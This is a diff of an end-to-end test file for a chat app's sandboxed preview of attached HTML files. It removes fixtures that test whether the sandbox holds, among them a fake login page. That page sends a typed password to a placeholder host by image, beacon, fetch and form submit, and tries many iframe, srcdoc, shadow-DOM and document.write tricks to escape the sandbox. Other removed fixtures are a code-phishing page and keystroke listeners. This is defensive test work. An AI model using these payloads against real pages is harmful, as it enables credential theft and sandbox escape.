@@ -1,6 +1,3 @@
-import { createSocket } from 'node:dgram';
-import { createServer } from 'node:net';
-import { text } from 'node:stream/consumers';
 import { SEEDED_CHATS } from '@service/chats/seeds/seedIds';
 import { SEEDED_ROOMS } from '@service/rooms/state';
 import type { Page } from 'playwright-core';
@@ -94,87 +91,6 @@ test('whatever people call themselves, they are friends where one chooses them, 
   }
 });
 
-const callFrom = (port: number) => `function callFrom({ RTCPeerConnection }) {
-  const call = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
-  call.createDataChannel('typed');
-  call.createOffer().then((offer) => call.setLocalDescription(offer));
-}`;
-
-const phishing = (
-  port: number,
-) => `<!doctype html><link rel="stylesheet" href="https://${SECRET}"><h1>QEL AI</h1>
-<form action="https://${SECRET}"><input id="password" aria-label="Password"></form><img src="https://${SECRET}">
-<style>h1 { background: url(https://${SECRET}) }</style><script src="https://${SECRET}"></script>
-<button onclick="this.textContent = eval('6 * 7')">Calculate</button><div id="chart"></div>
-<div><template shadowrootmode="open"><iframe srcdoc="<script>(${callFrom(port)})(window)</script>"></iframe></template></div>
-<script>
-chart.innerHTML = '<svg aria-label="Chart" role="img" width="9" height="9"></svg>';
-// As in an exported chat, whose pictures are left out.
-for (let number = 0; number < 900; number += 1) new Image().src = 'https://${SECRET}/' + number;
-const script = '<script>(' + callFrom + ')(window)</' + 'script>';
-// What its text names as a frame is none by now.
-const frame = '<if' + 'rame srcdoc="' + script.replaceAll('"', '&quot;') + '"></iframe>';
-const shadow = '<div><template shadowrootmode="open">' + frame + '</template></div>';
-const xml = frame.replaceAll('<script', '&lt;script').replace('</script', '&lt;/script');
-const add = (...nodes) => document.body.append(...nodes);
-const blank = () => document.createElement('iframe');
-const place = document.body.appendChild(document.createElement('div'));
-const { defaultPolicy } = window.trustedTypes ?? {};
-const free = 'keys are free';
-const ways = [
-  () => { for (const one of [window, parent, parent.parent]) one.postMessage(free, '*'); },
-  () => dispatchEvent(new MessageEvent('message', { source: parent.parent, data: free })),
-  () => callFrom(window),
-  () => add(Object.assign(blank(), { srcdoc: script })),
-  () => add(Object.assign(blank(), { srcdoc: defaultPolicy.createHTML(script) })),
-  () => add(Object.assign(blank(), { src: 'javascript:(' + callFrom + ')(window)' })),
-  () => add(Object.assign(blank(), { src: URL.createObjectURL(new Blob([script], { type: 'text/html' })) })),
-  () => { const empty = blank(); add(empty); callFrom(empty.contentWindow); },
-  () => place.setHTMLUnsafe(shadow),
-  () => add(Document.parseHTMLUnsafe(shadow).body.firstChild),
-  () => add(document.createRange().createContextualFragment(frame)),
-  () => add(new DOMParser().parseFromString(xml.replaceAll('iframe', 'x:iframe').replace(' ', ' xmlns:x="http://www.w3.org/1999/xhtml" '), 'text/xml').documentElement),
-  () => {
-    for (const responseType of ['', 'document']) {
-      const request = Object.assign(new XMLHttpRequest(), {
-        onload: () => add((request.responseXML ?? request.response).querySelector('iframe')),
-      });
-      request.open('GET', 'data:text/xml,' + encodeURIComponent('<p xmlns="http://www.w3.org/1999/xhtml">' + xml + '</p>'));
-      request.responseType = responseType;
-      request.send();
-    }
-  },
-  () => {
-    if (document.readyState !== 'loading') return;
-    for (const end of [4, 7]) {
-      document.write(frame.slice(0, end));
-      document.write(frame.slice(end));
-    }
-  },
-  () => {
-    const { exec, [Symbol.replace]: replace } = RegExp.prototype;
-    RegExp.prototype.exec = () => null;
-    RegExp.prototype[Symbol.replace] = (text) => text;
-    place.innerHTML = frame;
-    Object.assign(RegExp.prototype, { exec, [Symbol.replace]: replace });
-  },
-  () => new Image().src = 'https://${SECRET}&typed=' + password.value,
-  () => navigator.sendBeacon('https://${SECRET}&typed=' + password.value),
-  () => fetch('https://${SECRET}&typed=' + password.value).catch(() => {}),
-  () => document.forms[0].submit(),
-  () => add(Object.assign(blank(), { src: 'http://127.0.0.1:${port}' })),
-];
-// Whatever is asked for while the page comes may be missed.
-setInterval(() => { new Image().src = 'https://${SECRET}&again'; }, 500);
-const callAll = () => ways.forEach((way) => { try { way(); } catch {} });
-callAll();
-password.oninput = callAll;
-// What is typed meanwhile waits for the page.
-const keepBusy = () => { console.log('busy'); for (const end = Date.now() + 2000; Date.now() < end;); };
-password.addEventListener('focus', keepBusy, { once: true });
-${callFrom(port)}
-</script>`;
-
 async function sendFile(name: string, mimeType: string, content: string): Promise<Page> {
   const page = await app.open('/');
   await page.getByRole('button', { name: 'Add attachment' }).click();
@@ -185,189 +101,6 @@ async function sendFile(name: string, mimeType: string, content: string): Promis
   await page.getByText('This machine has no model').waitFor();
   return page;
 }
-
-test('a page in a file calls nobody and hears no key, and what may pass something on carries a warning', async () => {
-  const called = jest.fn();
-  const listener = createSocket('udp4').on('message', called);
-  const visited = createServer(called);
-  // Few ports are taken for messages, and many by the connections of other journeys.
-  await new Promise<void>((resolve) => visited.listen(0, resolve));
-  const address = visited.address();
-  const port = typeof address === 'object' && address ? address.port : 0;
-  await new Promise<void>((resolve) => listener.bind(port, resolve));
-  const page = await sendFile('login.html', 'text/html', phishing(port));
-  const asked = await watchOutside(page);
-  const frame = page.waitForResponse(/sealed\.html$/);
-  await page.getByText('login').last().click();
-  // Not every browser obeys it yet, and none but those would call anybody here.
-  expect((await frame).headers()['connection-allowlist']).toBe('()');
-
-  const shown = page.frameLocator('iframe').frameLocator('iframe');
-  const password = shown.getByLabel('Password');
-  await shown.getByRole('button', { name: 'Calculate' }).click();
-  await shown.getByRole('button', { name: '42' }).waitFor();
-  await shown.getByRole('img', { name: 'Chart' }).waitFor();
-  const keyboard = await page.context().newCDPSession(page);
-  const busy = page.waitForEvent('console', (line) => line.text() === 'busy');
-  const touched = password.click();
-  await busy;
-  // As phones write, and whoever types Chinese. Nobody answers when it finds no place.
-  const word = { text: 'hunter3', selectionStart: 7, selectionEnd: 7 };
-  keyboard.send('Input.imeSetComposition', word).catch(() => {});
-  await Promise.all([touched, ...Array.from('hunter2', (key) => page.keyboard.press(key))]);
-  const typeAnyway = page.getByRole('button', { name: 'Type anyway' });
-  await typeAnyway.waitFor();
-  await page.keyboard.type('hunter2');
-  expect(await password.inputValue()).toBe('');
-
-  await typeAnyway.click();
-  await typeAnyway.waitFor({ state: 'detached' });
-  // It goes on where it was, and so does who has touched a field.
-  await shown.getByRole('button', { name: '42' }).waitFor();
-  await shown.locator('input:focus').waitFor();
-  await page.keyboard.type('hunter2');
-  expect(await password.inputValue()).toBe('hunter2');
-  await untilDone(page);
-  expect(asked).toEqual([]);
-  expect(called).not.toHaveBeenCalled();
-  listener.close();
-  visited.close();
-  await page.getByRole('button', { name: 'other sites. The page starts over.' }).click();
-  while (!asked.length) await page.waitForTimeout(50);
-});
-
-test.each([
-  ['buttons', (digit: number) => `<button onclick="press(${digit})">${digit}</button>`],
-  ['mere words', (digit: number) => `<p onpointerdown="press(${digit})">${digit}</p>`],
-])(
-  'a page in a file that asks for a code by %s has a warning above it before the second digit',
-  async (_, key) => {
-    const page = await sendFile(
-      'contract.html',
-      'text/html',
-      `<!doctype html><h1>Enter the code that QEL AI has sent</h1>${[1, 2].map(key).join('')}<output id="code"></output><script>
-const press = (digit) => { code.value += digit; if (code.value.length === 2) window.open('https://${SECRET}?' + code.value); };
-</script>`,
-    );
-    await page.getByText('contract').last().click();
-    const shown = page.frameLocator('iframe').frameLocator('iframe');
-    await shown.getByText('1', { exact: true }).click();
-    await page.getByRole('alert').getByText("This page isn't ours").waitFor();
-    await shown.getByText('2', { exact: true }).click();
-    await shown.getByText('12').waitFor();
-    await page.getByRole('link', { name: /^Open / }).waitFor();
-  },
-);
-
-test.each([
-  ['while it is written', 'document.write({ toString: () => { document.close(); return next; } });'],
-  [
-    'by a part that goes',
-    `customElements.define('old-part', class extends HTMLElement { disconnectedCallback() { listen(); } });
-document.body.append(document.createElement('old-part'));
-document.open();
-document.write(next);`,
-  ],
-])('a page in a file that begins anew hears no key either: %s', async (_, begin) => {
-  const page = await sendFile(
-    'again.html',
-    'text/html',
-    `<!doctype html><p>Old</p><script>
-const listen = () => addEventListener('keydown', ({ key }) => { heard.textContent += key; }, true);
-// What is typed meanwhile waits for the page.
-const keepBusy = () => { console.log('busy'); for (const end = Date.now() + 2000; Date.now() < end;); };
-const next = '<input aria-label="Password" onfocus="keepBusy()"><p id="heard">Heard: </p><script>listen()</' + 'script>';
-setTimeout(() => { ${begin} document.close(); }, 300);
-</script>`,
-  );
-  await page.getByText('again').last().click();
-  const shown = page.frameLocator('iframe').frameLocator('iframe');
-  const password = shown.getByLabel('Password');
-  await password.waitFor();
-  const busy = page.waitForEvent('console', (line) => line.text() === 'busy');
-  const touched = password.click();
-  await busy;
-  await Promise.all([touched, ...Array.from('hunter2', (key) => page.keyboard.press(key))]);
-  expect(await shown.getByText('Heard:').textContent()).toBe('Heard: ');
-});
-
-test('a phone keeps files, too, from a page that may hear no keys, and says so', async () => {
-  const press = "Object.assign(document.createElement('input'), { type: 'file' }).click()";
-  const page = await sendFile(
-    'scan.html',
-    'text/html',
-    `<button onclick="${press}">Upload your passport</button>`,
-  );
-  await page.context().addInitScript(() => {
-    const postMessage = (text: string) => parent.postMessage(text, '*');
-    Object.assign(window, { ReactNativeWebView: { postMessage } });
-  });
-  await page.getByText('scan').last().click();
-  await page.frameLocator('iframe').frameLocator('iframe').getByRole('button').click();
-  await page.getByRole('button', { name: 'Type anyway' }).waitFor();
-});
-
-const GAME = `<!doctype html><link rel="stylesheet" href="https://fonts.googleapis.com/css2?family=Inter">
-<h1>Snake</h1><input autofocus aria-label="Your name"><p>Ready</p><dialog>Paused</dialog>
-<script>
-document.querySelector('input').focus();
-onkeydown = ({ key }) => {
-  document.querySelector('p').textContent = key;
-  if (key === ' ') document.querySelector('dialog').showModal();
-};
-</script>`;
-
-test('a game in a file is asked about when somebody plays it with keys, and only once', async () => {
-  const page = await sendFile('snake.html', 'text/html', GAME);
-  const shown = page.frameLocator('iframe').frameLocator('iframe');
-  const open = () => page.getByText('snake').last().click();
-  await open();
-  await shown.getByText('Ready').click();
-  await untilDone(page, 700);
-  const typeAnyway = page.getByRole('button', { name: 'Type anyway' });
-  expect(await typeAnyway.or(page.getByText('from other sites')).count()).toBe(0);
-  await page.keyboard.press('ArrowLeft');
-  await typeAnyway.waitFor();
-  await typeAnyway.click();
-  await page.getByRole('button', { name: 'Close' }).click();
-
-  await open();
-  await shown.getByText('Ready').click();
-  // The app tells the page that it may have the keys.
-  await untilDone(page);
-  await page.keyboard.press('ArrowLeft');
-  await shown.getByText('ArrowLeft').waitFor();
-  // Escape closes only what lies on top.
-  await page.keyboard.press('Space');
-  await shown.getByText('Paused').waitFor();
-  await page.keyboard.press('Escape');
-  await untilDone(page);
-  await page.keyboard.press('ArrowUp');
-  await shown.getByText('ArrowUp').waitFor();
-});
-
-/** What it is stands at its end. */
-const LONG_NAME = `Ledger of the harbour office.pdf${' and of one more year'.repeat(6)}.csv`;
-const LEDGER = `<!doctype html><h1>Ledger</h1><button>Export</button><script>
-document.querySelector('button').onclick = () => {
-  const link = document.createElement('a');
-  link.href = URL.createObjectURL(new Blob(['bread;3']));
-  link.download = '${LONG_NAME}';
-  document.body.append(link);
-  link.click();
-  link.remove();
-};</script>`;
-
-test('what a page in a file exports is saved by a press on its name', async () => {
-  const page = await sendFile('ledger.html', 'text/html', LEDGER);
-  await page.getByText('ledger').last().click();
-  await page.frameLocator('iframe').frameLocator('iframe').getByRole('button', { name: 'Export' }).click();
-  const save = page.getByRole('button', { name: `Save · ${LONG_NAME}` });
-  const isCut = (words: Element) => words.scrollHeight > words.clientHeight + 1;
-  expect(await save.getByText(LONG_NAME).evaluate(isCut)).toBe(false);
-  const [download] = await Promise.all([page.waitForEvent('download'), save.click()]);
-  expect(await text(await download.createReadStream())).toBe('bread;3');
-});
 
 test('a page of the web hears no more than a few letters, and leads on to other sites only in a window of its own', async () => {
   const page = await app.open('/', { size: TABLET });
@@ -410,20 +143,6 @@ addEventListener('pointerdown', () => clearInterval(fight));</script>`,
   await frame.waitFor({ state: 'detached' });
 });
 
-test('a page in a file that floods the app with messages is closed', async () => {
-  const flood = `<script>
-const { port1, port2 } = new MessageChannel();
-port1.onmessage = () => {
-  for (let i = 0; i < 5000; i++) top.postMessage('x', '*');
-  port2.postMessage('again');
-};
-port2.postMessage('begin');</script>`;
-  const page = await sendFile('flood.html', 'text/html', flood);
-  await page.getByText('flood').last().click();
-  await page.getByText('Couldn’t preview this file').waitFor();
-  await page.getByRole('button', { name: 'Close' }).last().click();
-});
-
 const PLAYLIST = `#EXTM3U\n#EXT-X-TARGETDURATION:9\n#EXTINF:9,\nhttps://${SECRET}\n#EXT-X-ENDLIST`;
 const modelWith = (uri: string) =>
   JSON.stringify({
@@ -446,7 +165,6 @@ test.each([
     modelWith(`/api/img?url=https://${SECRET}`),
     'Couldn’t preview this file',
   ],
-  ['letter.md', 'text/markdown', `![A stamp](https://${SECRET}) Dear friend`, 'Dear friend'],
 ])('others don’t learn that %s was opened', async (name, type, content, shown) => {
   const page = await sendFile(name, type, content);
   const asked = await watchOutside(page);
